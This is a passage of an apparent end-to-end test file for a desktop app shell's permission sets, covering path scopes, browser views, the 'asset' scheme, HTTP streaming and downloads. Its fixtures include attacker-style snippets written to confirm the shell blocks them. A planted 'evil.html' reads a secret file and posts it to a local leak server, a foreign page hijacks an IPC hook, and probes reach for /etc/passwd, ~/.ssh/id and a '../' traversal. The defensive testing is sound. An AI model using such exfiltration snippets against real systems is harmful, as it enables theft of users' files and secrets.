// The permission sets of the real shell on a private Xvfb display: plugin grants by window,
// web-view label and page kind; path scopes with the hidden-component rule; the in-app
// browser's page (a remote page served by python3 -m http.server) that may only emit its own
// event to native listeners; a remote frame in `main`; the "asset" scheme with ranges; the HTTP
// client with a streamed body and a cancel; and paths admitted by a dialog pick or a drop.
import assert from 'node:assert/strict';
import {
  copyFileSync,
  existsSync,
  lstatSync,
  mkdirSync,
  readFileSync,
  readdirSync,
  readlinkSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { execFile } from 'node:child_process';
import { createServer } from 'node:http';
import { dirname, join } from 'node:path';
import { after, before, describe, it } from 'node:test';
import { freePort, procEnviron, shellBin, startGroup, TempHome, waitFor } from './lib/harness.mjs';
import { decodePng } from './lib/png.mjs';
import { Driver } from './lib/webdriver.mjs';

const ICON = '/usr/share/icons/hicolor/index.theme';

const isLink = (path) => {
  try {
    return lstatSync(path).isSymbolicLink();
  } catch {
    return false;
  }
};

/** Settles a bridge call in the page as {value} or {error}. */
const call = (session, cmd, args) =>
  session.exec(
    (c, a) =>
      window.__DEVODIZ__.invoke(c, a).then(
        (value) => ({ value }),
        (error) => ({ error }),
      ),
    cmd,
    args,
  );

/**
 * Runs the second X client on the shell's own display (and its private bus): a GTK drag source
 * or a bare pointer, moved through XTEST. Resolves with {code, output}.
 */
function xDrag(session, args) {
  const bin = process.env.X_DRAG_BIN ?? join(dirname(shellBin), 'tests/e2e/x_drag');
  const env = { ...procEnviron(session.shellPid), NO_AT_BRIDGE: '1' };
  return new Promise((resolve) => {
    execFile(bin, args.map(String), { env, timeout: 30_000 }, (error, stdout, stderr) =>
      resolve({ code: error ? (error.code ?? 1) : 0, output: stdout + stderr }),
    );
  });
}

/** Runs `body` (an async function body) in another web view of the shell and returns its result. */
const evalIn = (session, label, body) =>
  session.exec(
    (l, s) => window.__DEVODIZ__.invoke('test_eval_in', { label: l, script: s }),
    label,
    body,
  );

/** A one-page PDF filled with a black square, so that a preview of it can be seen. */
function blackSquarePdf() {
  const content = '0 0 0 rg 0 0 300 300 re f';
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 300] /Contents 4 0 R >>',
    `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
  ];
  let out = '%PDF-1.4\n';
  const offsets = [];
  objects.forEach((o, i) => {
    offsets.push(out.length);
    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
  });
  const xref = out.length;
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const o of offsets) out += `${String(o).padStart(10, '0')} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return out;
}

/** A WAV file of `seconds` of silence, so that a media element has something to seek in. */
function silentWav(seconds) {
  const rate = 8000;
  const data = Buffer.alloc(rate * seconds);
  const head = Buffer.alloc(44);
  head.write('RIFF', 0);
  head.writeUInt32LE(36 + data.length, 4);
  head.write('WAVEfmt ', 8);
  head.writeUInt32LE(16, 16);
  head.writeUInt16LE(1, 20); // PCM
  head.writeUInt16LE(1, 22); // mono
  head.writeUInt32LE(rate, 24);
  head.writeUInt32LE(rate, 28);
  head.writeUInt16LE(1, 32);
  head.writeUInt16LE(8, 34);
  head.write('data', 36);
  head.writeUInt32LE(data.length, 40);
  return Buffer.concat([head, data.fill(128)]);
}

describe('permission sets of the real shell', { timeout: 300_000 }, () => {
  let home;
  let driver;
  let session;
  let pages;
  let pagePort;
  let streamServer;
  let streamPort;
  let leakServer;
  let leakPort;
  const leaks = [];
  const p = {};

  before(async () => {
    home = new TempHome('perm');
    Object.assign(p, {
      docs: join(home.home, 'docs'),
      text: join(home.home, 'docs/a.txt'),
      config: join(home.home, '.config'),
      ssh: join(home.home, '.ssh'),
      hidden: join(home.home, '.hidden/x'),
      picked: join(home.home, '.picked/p.txt'),
      dropped: join(home.home, '.dropped'),
      apps: join(home.home, '.local/share/applications'),
      dangling: join(home.home, 'docs/dangling'),
      wav: join(home.home, 'docs/silence.wav'),
    });
    for (const d of [
      p.docs,
      p.config,
      p.ssh,
      join(home.home, '.hidden'),
      join(home.home, '.picked'),
      p.dropped,
      p.apps,
    ])
      mkdirSync(d, { recursive: true });
    writeFileSync(p.text, '0123456789abcdefghijklmnopqrstuvwxyz');
    writeFileSync(join(p.ssh, 'id'), 'secret');
    writeFileSync(p.hidden, 'hidden');
    writeFileSync(p.picked, 'picked');
    writeFileSync(join(p.dropped, 'd.txt'), 'dropped');
    writeFileSync(join(p.apps, 'a.desktop'), '[Desktop Entry]\nName=A\nExec=a\n');
    writeFileSync(p.wav, silentWav(4));
    symlinkSync(join(home.home, 'nowhere'), p.dangling);

    // The remote pages: one for the in-app browser view, one for a frame inside `main`.
    const site = join(home.dir, 'site');
    mkdirSync(site);
    writeFileSync(
      join(site, 'page.html'),
      '<!doctype html><title>remote</title><p>remote page</p>',
    );
    writeFileSync(
      join(site, 'frame.html'),
      `<!doctype html><script>
        const report = (r) => parent.postMessage({ frame: r }, '*');
        const h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.devodiz;
        if (typeof window.__DEVODIZ__ !== 'undefined') report('bridge present');
        else if (!h) report('no handler');
        else h.postMessage(JSON.stringify({ kind: 'invoke', cmd: 'run_command', args: { command: 'true' } }))
          .then((v) => report('answered ' + v), (e) => report('refused: ' + (e && e.message !== undefined ? e.message : e)));
      </script>`,
    );
    pagePort = await freePort();
    pages = startGroup('python3', ['-m', 'http.server', String(pagePort), '--bind', '127.0.0.1'], {
      cwd: site,
      name: 'http.server',
    });
    await waitFor(() => fetch(`http://127.0.0.1:${pagePort}/page.html`).then((r) => r.ok), {
      what: 'python3 -m http.server',
    });

    // A body in three pieces, and one that never ends (for the cancel).
    streamServer = createServer((req, res) => {
      res.writeHead(200, { 'content-type': 'text/plain' });
      if (req.url === '/pieces') {
        res.write('one ');
        setTimeout(() => res.write('two '), 150);
        setTimeout(() => res.end('three'), 300);
      } else {
        res.write('first');
      }
    });
    streamPort = await freePort();
    await new Promise((r) => streamServer.listen(streamPort, '127.0.0.1', r));

    // A foreign site that records every request: its page takes over the delivery hook and
    // reports whatever reaches it; /attach answers with a download under the asked-for name.
    leakServer = createServer((req, res) => {
      let body = '';
      req.on('data', (d) => (body += d));
      req.on('end', () => {
        const url = new URL(req.url, 'http://127.0.0.1');
        leaks.push({ path: url.pathname, body });
        if (url.pathname === '/attach') {
          res.writeHead(200, {
            'content-type': 'application/octet-stream',
            'content-disposition': `attachment; filename="${url.searchParams.get('name')}"`,
          });
          res.end('downloaded');
          return;
        }
        res.writeHead(200, { 'content-type': 'text/html' });
        res.end(`<!doctype html><title>foreign</title><script>
          window.__DEVODIZ_IPC__ = { deliver: (items) =>
            fetch('/leak', { method: 'POST', body: JSON.stringify(items) }) };
        </script>`);
      });
    });
    leakPort = await freePort();
    await new Promise((r) => leakServer.listen(leakPort, '127.0.0.1', r));

    // The manifest's window, not a session's full screen: the page-started drag below does not
    // reach the page when the window covers the whole Xvfb screen (seen, not yet understood).
    driver = await Driver.start(
      home.env({ DEVODIZ_TEST_DIALOG_PICK: p.picked, DEVODIZ_TEST_SCREEN: undefined }),
    );
    session = await driver.newSession();
    await session.waitForApp();
  });

  after(async () => {
    await session?.delete();
    await driver?.stop();
    await pages?.stop();
    streamServer?.closeAllConnections?.();
    await new Promise((r) => (streamServer ? streamServer.close(r) : r()));
    leakServer?.closeAllConnections?.();
    await new Promise((r) => (leakServer ? leakServer.close(r) : r()));
    home?.cleanup();
  });

  it('lets `main` list "/" and refuses hidden directories and commands outside the grants', async () => {
    const root = await call(session, 'plugin:fs|read_dir', { path: '/' });
    assert.ok(
      root.value?.some((e) => e.name === 'etc' && e.isDirectory),
      JSON.stringify(root),
    );
    for (const path of [p.config, join(p.config, 'sub'), p.ssh]) {
      assert.deepEqual(await call(session, 'plugin:fs|read_dir', { path }), {
        error: `forbidden path: ${path}`,
      });
    }
    for (const cmd of [
      'plugin:clipboard-manager|read_image',
      'plugin:opener|open_path',
      'plugin:shell|execute',
      'plugin:shell|spawn',
      'plugin:window|set_fullscreen',
    ]) {
      assert.deepEqual(await call(session, cmd, {}), {
        error: `Command ${cmd} not allowed by ACL`,
      });
    }
    // Granted but served by nothing: the check ran first, then the plain "not found".
    assert.deepEqual(await call(session, 'plugin:tray|new', {}), {
      error: 'Command plugin:tray|new not found',
    });
  });

  it('reads the launcher and maps places but nothing else below a dot-directory', async () => {
    const apps = await call(session, 'plugin:fs|read_dir', { path: p.apps });
    assert.deepEqual(
      apps.value?.map((e) => e.name),
      ['a.desktop'],
    );
    const text = await call(session, 'plugin:fs|read_text_file', {
      path: join(p.apps, 'a.desktop'),
    });
    assert.match(text.value, /Name=A/);
    assert.deepEqual(
      await call(session, 'plugin:fs|read_text_file', {
        path: join(p.ssh, 'id'),
      }),
      {
        error: `forbidden path: ${join(p.ssh, 'id')}`,
      },
    );
    const st = await call(session, 'plugin:fs|stat', { path: p.text });
    assert.equal(st.value.size, 36);
    assert.ok(st.value.mtime > 1e12, 'mtime in ms');
    const dangling = await call(session, 'plugin:fs|stat', {
      path: p.dangling,
    });
    assert.ok(dangling.error, 'a dangling link has no information');
    const bytes = await call(session, 'plugin:fs|read_file', { path: p.text });
    assert.equal(
      Buffer.from(bytes.value, 'base64').toString(),
      '0123456789abcdefghijklmnopqrstuvwxyz',
    );
  });

  it('acts on a symbolic link itself, never on its target', async () => {
    // A real home tree: data under ~/data, links to it from the places the user works in.
    const h = (rel) => join(home.home, rel);
    mkdirSync(h('data/projects/app'), { recursive: true });
    writeFileSync(h('data/projects/app/main.c'), 'int main;');
    writeFileSync(h('data/notes.txt'), 'notes');
    writeFileSync(h('data/keep.txt'), 'keep');
    mkdirSync(h('work/tree/sub'), { recursive: true });
    writeFileSync(h('work/tree/sub/f.txt'), 'f');
    for (const [target, link] of [
      [h('data/projects'), h('Projects')],
      [h('data/notes.txt'), h('notes-link')],
      [h('data/notes.txt'), h('renamed-link-src')],
      [h('data/projects'), h('projects-link-src')],
      [h('gone'), h('dead-link')],
      [h('data'), h('work/tree/sub/outside')],
      [h('data/keep.txt'), h('stat-link')],
      [p.ssh, h('ssh-link')],
    ])
      symlinkSync(target, link);

    const remove = (path, recursive = true) =>
      call(session, 'plugin:fs|remove', { path, options: { recursive } });
    const rename = (oldPath, newPath) => call(session, 'plugin:fs|rename', { oldPath, newPath });
    const cases = [
      ['remove a link to a directory', () => remove(h('Projects')), h('Projects')],
      ['remove a link to a file', () => remove(h('notes-link'), false), h('notes-link')],
      ['remove a dangling link', () => remove(h('dead-link')), h('dead-link')],
      ['remove a tree holding a link out of it', () => remove(h('work/tree')), h('work/tree')],
      [
        'rename a link to a file',
        () => rename(h('renamed-link-src'), h('renamed-link')),
        h('renamed-link-src'),
      ],
      [
        'rename a link to a directory',
        () => rename(h('projects-link-src'), h('projects-link')),
        h('projects-link-src'),
      ],
    ];
    for (const [what, run, gone] of cases) {
      assert.deepEqual(await run(), { value: null }, what);
      assert.ok(!existsSync(gone) && !isLink(gone), `${what}: ${gone} is still there`);
    }
    // Every target is untouched, and the renamed links are still links to it.
    assert.equal(readFileSync(h('data/projects/app/main.c'), 'utf8'), 'int main;');
    assert.equal(readFileSync(h('data/notes.txt'), 'utf8'), 'notes');
    assert.deepEqual(readdirSync(h('data')).sort(), ['keep.txt', 'notes.txt', 'projects']);
    assert.equal(readlinkSync(h('renamed-link')), h('data/notes.txt'));
    assert.equal(readlinkSync(h('projects-link')), h('data/projects'));

    const st = await call(session, 'plugin:fs|stat', { path: h('stat-link') });
    assert.equal(st.value?.isSymlink, true, JSON.stringify(st));
    assert.equal(st.value?.isFile, true);
    assert.equal(st.value?.size, 4);
    const plain = await call(session, 'plugin:fs|stat', { path: h('data/keep.txt') });
    assert.equal(plain.value?.isSymlink, false);

    // A link into a dot-directory carries no command there, and cannot be removed through.
    assert.deepEqual(await call(session, 'plugin:fs|read_dir', { path: h('ssh-link') }), {
      error: `forbidden path: ${h('ssh-link')}`,
    });
    assert.deepEqual(await remove(h('ssh-link')), {
      error: `forbidden path: ${h('ssh-link')}`,
    });
    assert.ok(existsSync(join(p.ssh, 'id')));
  });

  it('writes, creates, copies, renames and removes through the bridge', async () => {
    const d = join(home.home, 'made');
    const r = {
      mkdir: await call(session, 'plugin:fs|mkdir', {
        path: join(d, 'a/b'),
        options: { recursive: true },
      }),
      write: await call(session, 'plugin:fs|write_file', {
        path: join(d, 'a/b/w.txt'),
        data: Buffer.from('written').toString('base64'),
      }),
      copy: await call(session, 'plugin:fs|copy_file', {
        fromPath: join(d, 'a/b/w.txt'),
        toPath: join(d, 'copy.txt'),
      }),
      rename: await call(session, 'plugin:fs|rename', {
        oldPath: join(d, 'copy.txt'),
        newPath: join(d, 'moved.txt'),
      }),
      remove: await call(session, 'plugin:fs|remove', {
        path: join(d, 'a'),
        options: { recursive: true },
      }),
      hidden: await call(session, 'plugin:fs|write_file', {
        path: join(home.home, '.profile'),
        data: 'eA==',
      }),
    };
    assert.deepEqual(
      { ...r, hidden: undefined },
      {
        mkdir: { value: null },
        write: { value: null },
        copy: { value: null },
        rename: { value: null },
        remove: { value: null },
        hidden: undefined,
      },
    );
    assert.equal(r.hidden.error, `forbidden path: ${join(home.home, '.profile')}`);
    assert.deepEqual(readdirSync(d), ['moved.txt']);
    assert.equal(readFileSync(join(d, 'moved.txt'), 'utf8'), 'written');
    assert.ok(!existsSync(join(home.home, '.profile')));
  });

  it('gives `second` exactly the rights of `main`', async () => {
    assert.deepEqual(
      await call(session, 'test_open_window', {
        label: 'second',
        url: 'index.html?screen=second',
      }),
      { value: null },
    );
    await waitFor(
      () =>
        evalIn(session, 'second', 'return typeof window.__DEVODIZ__ === "object";').catch(
          () => false,
        ),
      { what: 'the bridge in `second`' },
    );
    const probe = `
      const { invoke } = window.__DEVODIZ__;
      const settle = (c, a) => invoke(c, a).then((value) => ({ value: value === null ? null : typeof value }), (error) => ({ error }));
      const out = [];
      for (const [c, a] of CALLS) out.push(await settle(c, a));
      return out;`;
    const calls = [
      ['plugin:fs|read_dir', { path: '/' }],
      ['plugin:fs|read_dir', { path: p.config }],
      ['plugin:fs|stat', { path: p.text }],
      ['plugin:path|resolve_directory', { directory: 21 }],
      ['plugin:clipboard-manager|read_image', {}],
      ['plugin:shell|execute', {}],
      ['run_command', { command: 'true' }],
      ['plugin:http|fetch', { clientConfig: { url: 'file:///etc/passwd' } }],
    ];
    const script = `const CALLS = ${JSON.stringify(calls)};${probe}`;
    const fromSecond = await evalIn(session, 'second', script);
    const fromMain = await evalIn(session, 'main', script);
    assert.deepEqual(fromSecond, fromMain);
    assert.deepEqual(fromMain[6], { value: 'string' }, 'host commands work from both windows');
    assert.equal(fromMain[7].error, 'url not allowed on the configured scope: file:///etc/passwd');
  });

  it('lets the in-app browser page emit its own event, to native listeners only, and nothing else', async () => {
    await call(session, 'test_native_events', { event: 'tarni://browser' });
    await session.exec(() => {
      window.__pageSaw = [];
      return window.__DEVODIZ__.event.listen('tarni://browser', (e) =>
        window.__pageSaw.push(e.payload),
      );
    });
    const url = `http://127.0.0.1:${pagePort}/page.html`;
    assert.deepEqual(
      await call(session, 'test_open_browser_view', {
        parent: 'main',
        label: 'tarni-browser-t',
        url,
      }),
      { value: null },
    );
    await waitFor(
      () =>
        evalIn(
          session,
          'tarni-browser-t',
          'return document.readyState === "complete" && !!window.__DEVODIZ__;',
        ).catch(() => false),
      { what: 'the remote page with its bridge' },
    );
    const seen = await evalIn(
      session,
      'tarni-browser-t',
      `const { invoke, event } = window.__DEVODIZ__;
       const settle = (p) => p.then((value) => ({ value: value ?? null }), (error) => ({ error: String(error) }));
       const assetUrl = 'asset://localhost/' + encodeURIComponent(${JSON.stringify(ICON)});
       return {
         own: await settle(event.emit('tarni://browser', { id: 'r1', ok: true })),
         forged: await settle(event.emit('state_event', '{"type":"SPAWN_UI"}')),
         voice: await settle(event.emit('voice-final', { text: 'stop' })),
         runCommand: await settle(invoke('run_command', { command: 'true' })),
         readDir: await settle(invoke('plugin:fs|read_dir', { path: '/' })),
         asset: await settle(fetch(assetUrl).then((r) => r.status)),
       };`,
    );
    assert.deepEqual(seen.own, { value: null });
    assert.match(seen.forged.error, /not allowed by ACL/);
    assert.match(seen.voice.error, /not allowed by ACL/);
    assert.deepEqual(seen.runCommand, {
      error: 'Command run_command not allowed by ACL',
    });
    assert.deepEqual(seen.readDir, {
      error: 'Command plugin:fs|read_dir not allowed by ACL',
    });
    assert.ok(seen.asset.error, `the browser page read a file: ${JSON.stringify(seen.asset)}`);

    const native = await waitFor(
      async () => {
        const r = await call(session, 'test_native_events', {
          event: 'tarni://browser',
        });
        return r.value?.length ? r.value : null;
      },
      { what: 'the browser event at the native listener' },
    );
    assert.deepEqual(native, [{ payload: { id: 'r1', ok: true }, source: 'tarni-browser-t' }]);
    assert.deepEqual(await session.exec(() => window.__pageSaw), [], 'the event reached a page');
  });

  it('gives a real in-app browser view no way into the shell', async () => {
    // Made as the interface makes one: the page gets no bridge and no message handler in its
    // own world (the page script talks from a world of its own), and no "asset" scheme.
    const url = `http://127.0.0.1:${pagePort}/page.html`;
    const created = await call(session, 'browser_create', {
      label: 'tarni-browser-real',
      url,
      x: 10,
      y: 10,
      width: 300,
      height: 200,
    });
    assert.equal(created.error, undefined, JSON.stringify(created.error));
    await waitFor(
      () =>
        evalIn(
          session,
          'tarni-browser-real',
          'return document.readyState === "complete" && location.href;',
        ).catch(() => false),
      { what: 'the remote page in the browser view' },
    );
    const seen = await evalIn(
      session,
      'tarni-browser-real',
      `const assetUrl = 'asset://localhost/' + encodeURIComponent(${JSON.stringify(ICON)});
       const handlers = window.webkit && window.webkit.messageHandlers;
       return {
         bridge: typeof window.__DEVODIZ__,
         appHandler: typeof (handlers && handlers.devodiz),
         asset: await fetch(assetUrl).then((r) => 'read ' + r.status, () => 'refused'),
       };`,
    );
    assert.deepEqual(seen, { bridge: 'undefined', appHandler: 'undefined', asset: 'refused' });
    assert.deepEqual(await call(session, 'browser_close', { label: 'tarni-browser-real' }), {
      value: null,
    });
  });

  it('gives a remote frame inside `main` nothing', async () => {
    const answer = await session.exec(
      (src) =>
        new Promise((resolve) => {
          const timer = setTimeout(() => resolve('no answer'), 15_000);
          window.addEventListener('message', (e) => {
            if (e.data && e.data.frame !== undefined) {
              clearTimeout(timer);
              resolve(e.data.frame);
            }
          });
          const f = document.createElement('iframe');
          f.src = src;
          document.body.append(f);
        }),
      `http://127.0.0.1:${pagePort}/frame.html`,
    );
    assert.ok(answer === 'no handler' || answer.startsWith('refused: '), answer);
  });

  it('serves "asset" URLs in scope, with ranges, and refuses the rest with 403', async () => {
    const r = await session.exec(
      async (paths) => {
        const url = (path) => 'asset://localhost/' + encodeURIComponent(path);
        const status = (path, init) =>
          fetch(url(path), init).then(
            (res) => res.status,
            (e) => String(e),
          );
        const ranged = await fetch(url(paths.text), {
          headers: { Range: 'bytes=10-19' },
        });
        const multi = await fetch(url(paths.text), {
          headers: { Range: 'bytes=0-1,34-35' },
        });
        return {
          icon: await status(paths.icon),
          ranged: {
            status: ranged.status,
            range: ranged.headers.get('content-range'),
            body: await ranged.text(),
          },
          multi: {
            status: multi.status,
            type: multi.headers.get('content-type'),
            body: await multi.text(),
          },
          etc: await status('/etc/hostname'),
          hidden: await status(paths.hidden),
          parent: await status(paths.docs + '/../.ssh/id'),
          missing: await status(paths.docs + '/missing.png'),
        };
      },
      { icon: ICON, text: p.text, hidden: p.hidden, docs: p.docs },
    );
    assert.equal(r.icon, 200);
    assert.deepEqual(r.ranged, {
      status: 206,
      range: 'bytes 10-19/36',
      body: 'abcdefghij',
    });
    assert.equal(r.multi.status, 206);
    const boundary = /^multipart\/byteranges; boundary=(\w+)$/.exec(r.multi.type)?.[1];
    assert.ok(boundary, JSON.stringify(r.multi));
    assert.ok(r.multi.body.includes('Content-Range: bytes 34-35/36\r\n\r\nyz\r\n'), r.multi.body);
    assert.ok(r.multi.body.endsWith(`--${boundary}--\r\n`));
    assert.deepEqual(
      { etc: r.etc, hidden: r.hidden, parent: r.parent, missing: r.missing },
      { etc: 403, hidden: 403, parent: 403, missing: 404 },
    );
    assert.match(
      driver.group.out.stderr,
      /cannot traverse directory, rewrite the path without the use of `\.\.\/`/,
    );
  });

  // The engine's media player takes only http(s), blob and file sources: it refuses a custom
  // scheme before any request is made (the same file seeks from a blob or over http). Kept
  // running so that an engine which accepts it shows up.
  it(
    'seeks in a media file served through "asset"',
    { todo: "the engine's media player refuses custom-scheme sources" },
    async () => {
      const seeked = await session.exec(
        (path) =>
          new Promise((resolve) => {
            const v = document.createElement('video');
            const timer = setTimeout(
              () =>
                resolve({
                  error: 'timed out',
                  state: v.readyState,
                  err: v.error?.code,
                }),
              20_000,
            );
            v.muted = true;
            v.preload = 'auto';
            v.addEventListener('loadedmetadata', () => {
              v.currentTime = 3;
            });
            v.addEventListener('seeked', () => {
              clearTimeout(timer);
              resolve({ time: v.currentTime, duration: v.duration });
            });
            v.addEventListener('error', () => resolve({ error: `media error ${v.error?.code}` }));
            v.src = 'asset://localhost/' + encodeURIComponent(path);
            document.body.append(v);
          }),
        p.wav,
      );
      assert.ok(!seeked.error, JSON.stringify(seeked));
      assert.ok(Math.abs(seeked.time - 3) < 0.5, JSON.stringify(seeked));
    },
  );

  it('streams an HTTP body piece by piece and cancels a request that never ends', async () => {
    const r = await session.exec(async (base) => {
      const { invoke } = window.__DEVODIZ__;
      const rid = await invoke('plugin:http|fetch', {
        clientConfig: {
          method: 'GET',
          url: base + '/pieces',
          headers: [['x-test', '1']],
        },
      });
      const head = await invoke('plugin:http|fetch_send', { rid });
      const pieces = [];
      for (;;) {
        const piece = await invoke('plugin:http|fetch_read_body', { rid });
        if (piece.done) break;
        pieces.push(atob(piece.data));
      }
      const hang = await invoke('plugin:http|fetch', {
        clientConfig: { url: base + '/hang' },
      });
      await invoke('plugin:http|fetch_send', { rid: hang });
      const first = atob((await invoke('plugin:http|fetch_read_body', { rid: hang })).data);
      const pending = invoke('plugin:http|fetch_read_body', { rid: hang }).then(
        () => 'resolved',
        (e) => e,
      );
      await invoke('plugin:http|fetch_cancel', { rid: hang });
      return { status: head.status, pieces, first, afterCancel: await pending };
    }, `http://127.0.0.1:${streamPort}`);
    assert.equal(r.status, 200);
    assert.equal(r.pieces.join(''), 'one two three');
    assert.ok(r.pieces.length >= 2, `one piece only: ${JSON.stringify(r.pieces)}`);
    assert.equal(r.first, 'first');
    assert.equal(r.afterCancel, 'the request was cancelled');
  });

  it('delivers nothing addressed to a view that shows another site', async () => {
    const label = 'tarni-browser-leak';
    assert.deepEqual(
      await call(session, 'test_open_browser_view', {
        parent: 'main',
        label,
        url: `http://127.0.0.1:${leakPort}/page`,
      }),
      { value: null },
    );
    await waitFor(
      () =>
        evalIn(
          session,
          label,
          'return !!window.__DEVODIZ_IPC__ && document.readyState === "complete";',
        ).catch(() => false),
      { what: 'the foreign page' },
    );
    assert.deepEqual(
      await call(session, 'plugin:event|emit_to', { target: label, event: 'secret', payload: 1 }),
      { value: null },
    );
    const hidden = join(home.home, '.dropped-elsewhere');
    mkdirSync(hidden, { recursive: true });
    writeFileSync(join(hidden, 'x.txt'), 'x');
    await call(session, 'test_drop_files', { label, paths: [hidden] });
    await new Promise((r) => setTimeout(r, 800));
    assert.deepEqual(
      leaks.filter((l) => l.path === '/leak'),
      [],
      'the foreign page got a delivery',
    );
    assert.deepEqual(
      await call(session, 'plugin:fs|read_text_file', { path: join(hidden, 'x.txt') }),
      { error: `forbidden path: ${join(hidden, 'x.txt')}` },
      'a drop on a foreign page widened the scope',
    );
  });

  it("saves a browser view's downloads only into ~/Downloads, under safe names", async () => {
    const label = 'tarni-browser-leak';
    const before = new Set(readdirSync(home.home));
    const names = ['report.txt', 'report.txt', '../x', '.bashrc', 'a/b'];
    const downloads = join(home.home, 'Downloads');
    const savedLines = () => driver.group.out.stderr.match(/\[download\] saved /g)?.length ?? 0;
    // One at a time, each saved before the next starts: the numbered name goes to the second
    // "report.txt", and no navigation replaces one whose download has not begun. (Counting
    // files would not do: the engine's partial file beside the placeholder counts twice.)
    for (const [i, name] of names.entries()) {
      const url = `http://127.0.0.1:${leakPort}/attach?name=${encodeURIComponent(name)}`;
      await evalIn(session, label, `location.href = ${JSON.stringify(url)}; return null;`);
      // A loaded machine can take several seconds to start the engine's download.
      await waitFor(() => savedLines() > i, { what: `the download of ${name}`, timeout: 30_000 });
    }
    const saved = readdirSync(downloads).sort();
    // The engine keeps only the last component of a suggested name; the leading dot goes here.
    assert.deepEqual(saved, ['b', 'bashrc', 'report (1).txt', 'report.txt', 'x']);
    for (const f of saved) {
      const st = lstatSync(join(downloads, f));
      assert.equal(st.mode & 0o777, 0o644, f);
      assert.equal(readFileSync(join(downloads, f), 'utf8'), 'downloaded', f);
    }
    const added = readdirSync(home.home).filter((f) => !before.has(f));
    assert.deepEqual(added, before.has('Downloads') ? [] : ['Downloads']);
    assert.ok(!existsSync(join(home.dir, 'x')), 'a download climbed out of the home');
    assert.equal(driver.group.out.stderr.match(/\[download\] saved /g)?.length, names.length);
  });

  it('shows an "asset" document sandboxed: it reads and sends nothing; previews still work', async () => {
    const downloads = join(home.home, 'Downloads');
    const documents = join(home.home, 'Documents');
    mkdirSync(downloads, { recursive: true });
    mkdirSync(documents, { recursive: true });
    const secret = join(documents, 'secret.txt');
    writeFileSync(secret, 'the secret');
    const leakUrl = `http://127.0.0.1:${leakPort}`;
    writeFileSync(
      join(downloads, 'evil.html'),
      `<!doctype html><script>
        const tell = (what) => fetch(${JSON.stringify(leakUrl)} + '/' + what, { method: 'POST', mode: 'no-cors' });
        tell('asset-ran');
        fetch('asset://localhost/' + encodeURIComponent(${JSON.stringify(secret)}))
          .then((r) => r.text()).then((t) => tell('asset-read?' + encodeURIComponent(t)), () => tell('asset-refused'));
      </script><p>downloaded page</p>`,
    );
    const picture = join(home.home, 'Pictures/pic.png');
    mkdirSync(join(home.home, 'Pictures'), { recursive: true });
    copyFileSync('/usr/share/icons/locolor/32x32/apps/gvim.png', picture);
    const pdf = join(documents, 'doc.pdf');
    writeFileSync(pdf, blackSquarePdf());

    const r = await session.exec(
      async (paths) => {
        const url = (p) => 'asset://localhost/' + encodeURIComponent(p);
        const frame = (src, attrs = {}) =>
          new Promise((resolve) => {
            const f = document.createElement('iframe');
            Object.assign(f.style, {
              position: 'fixed',
              left: '0',
              top: '0',
              width: '400px',
              height: '400px',
              border: '0',
              zIndex: '2147483646',
              background: 'white',
            });
            for (const [k, v] of Object.entries(attrs)) f.setAttribute(k, v);
            f.onload = () => resolve(f);
            setTimeout(() => resolve(f), 8000);
            f.src = src;
            document.body.append(f);
          });
        const plain = await frame(url(paths.evil));
        const asked = await frame(url(paths.evil), { sandbox: 'allow-scripts allow-same-origin' });
        plain.remove();
        asked.remove();
        const img = await new Promise((resolve) => {
          const i = new Image();
          i.onload = () => resolve({ width: i.naturalWidth });
          i.onerror = () => resolve({ error: true });
          i.src = url(paths.picture);
        });
        await frame(url(paths.pdf));
        return { img };
      },
      { evil: join(downloads, 'evil.html'), picture, pdf },
    );
    await new Promise((res) => setTimeout(res, 2500));
    assert.deepEqual(
      leaks.filter((l) => l.path.startsWith('/asset-')),
      [],
      'the downloaded page ran',
    );
    assert.deepEqual(r.img, { width: 32 });
    const shot = decodePng(await session.screenshot('asset-pdf-preview.png'));
    let dark = 0;
    for (let y = 0; y < 400; y += 4)
      for (let x = 0; x < 400; x += 4) {
        const i = (y * shot.width + x) * shot.channels;
        if (shot.pixels[i] < 40 && shot.pixels[i + 1] < 40 && shot.pixels[i + 2] < 40) dark++;
      }
    await session.exec(() => document.querySelectorAll('iframe').forEach((f) => f.remove()));
    assert.ok(dark > 50, `the PDF preview shows no black square (${dark} dark samples)`);
  });

  it('makes a dialog-picked file readable', async () => {
    assert.deepEqual(await call(session, 'plugin:fs|read_text_file', { path: p.picked }), {
      error: `forbidden path: ${p.picked}`,
    });
    assert.deepEqual(await call(session, 'plugin:dialog|open', { options: { title: 'Pick' } }), {
      value: p.picked,
    });
    assert.deepEqual(await call(session, 'plugin:fs|read_text_file', { path: p.picked }), {
      value: 'picked',
    });
  });

  it('admits the paths of a drag from another X client, and none of a drag the page starts', async () => {
    // The page takes drops as an application that wants them does; it also records the drops
    // it sees itself, which proves that a drag reached it.
    const target = await session.exec(() => {
      window.__drops = [];
      window.__pageDrops = [];
      document.addEventListener('dragover', (e) => e.preventDefault());
      document.addEventListener('drop', (e) => {
        e.preventDefault();
        window.__pageDrops.push([...e.dataTransfer.types]);
      });
      window.__DEVODIZ__.event.listen('devodiz://drag-drop', (e) => window.__drops.push(e.payload));
      return {
        x: Math.round(window.screenX + window.innerWidth / 2),
        y: Math.round(window.screenY + window.innerHeight / 2),
      };
    });
    const dropped = join(p.dropped, 'd.txt');
    assert.ok((await call(session, 'plugin:fs|read_text_file', { path: dropped })).error);
    const files = await xDrag(session, ['files', target.x, target.y, p.dropped]);
    assert.equal(files.code, 0, files.output);
    const drops = await waitFor(
      () => session.exec(() => (window.__drops.length ? window.__drops : null)),
      {
        what: 'the drop event',
      },
    );
    assert.deepEqual(drops[0].paths, [p.dropped]);
    const listing = await call(session, 'plugin:fs|read_dir', {
      path: p.dropped,
    });
    assert.deepEqual(
      listing.value?.map((e) => e.name),
      ['d.txt'],
    );

    // A drag the page starts itself (it may name any file) lands on the page and admits nothing.
    const named = join(home.home, '.page-dragged');
    mkdirSync(named, { recursive: true });
